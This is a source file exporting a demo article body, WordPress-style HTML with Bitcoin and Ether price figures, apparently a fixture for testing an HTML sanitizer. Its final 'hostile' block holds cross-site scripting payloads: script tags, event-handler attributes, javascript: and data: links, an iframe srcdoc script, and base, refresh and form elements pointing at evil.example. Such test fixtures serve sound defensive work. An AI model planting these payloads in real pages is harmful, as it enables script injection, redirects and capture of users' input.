/** A demo article body as the site's editor writes it, with a hostile snippet at the end. */
export const ARTICLE_BODY = `
<p>Bitcoin held above its 200-day average on Tuesday as spot ETF inflows resumed.</p>
<figure class="wp-block-image size-large"><img src="/demo-media/site-avatar.svg" alt="Brivanta" width="1200" height="1200" style="width:1200px;height:auto"/><figcaption class="wp-element-caption">The desk's weekly chart.</figcaption></figure>
<figure class="wp-block-image aligncenter size-medium"><img src="/demo-media/site-avatar.svg" alt="Aligned" width="300" height="300"/></figure>
<p class="has-text-align-right">Source: exchange filings</p>
<hr class="wp-block-separator has-alpha-channel-opacity"/>
<figure class="wp-block-table"><table><thead><tr><th>Asset</th><th>Price (USD)</th><th>24h change</th><th>7d change</th><th>Market cap</th><th>Volume (24h)</th><th>Circulating supply</th><th>All-time high</th></tr></thead>
<tbody><tr><td>Bitcoin</td><td>97,412.55</td><td>+2.31%</td><td>+5.80%</td><td>1,930,000,000,000</td><td>41,200,000,000</td><td>19,810,000 BTC</td><td>108,786.00</td></tr>
<tr><td>Ether</td><td>3,402.10</td><td>-0.84%</td><td>+1.12%</td><td>409,000,000,000</td><td>18,900,000,000</td><td>120,450,000 ETH</td><td>4,891.70</td></tr></tbody></table></figure>
<figure class="wp-block-video"><video controls src="/demo-media/broken.mp4"></video></figure>
<p>Read the <a href="/zh/article/42/">related analysis</a> for the funding-rate picture.</p>
<div class="hostile">
<script>window.__pwned = 'script';</script>
<img src="/demo-media/missing.png" alt="Missing chart" onerror="window.__pwned = 'onerror'">
<a href="javascript:window.__pwned='link'">javascript link</a>
<a href="data:text/html,<script>alert(1)</script>">data link</a>
<svg onload="window.__pwned = 'svg'"><circle r="3"></circle></svg>
<base href="https://evil.example/">
<meta http-equiv="refresh" content="0;url=https://evil.example/">
<form action="https://evil.example/a"><form action="https://evil.example/b"><input name="q"><button>Send</button></form></form>
<iframe srcdoc="<script>parent.__pwned = 'iframe'</script>"></iframe>
<p onclick="window.__pwned = 'click'">Tap here</p>
</div>
`;
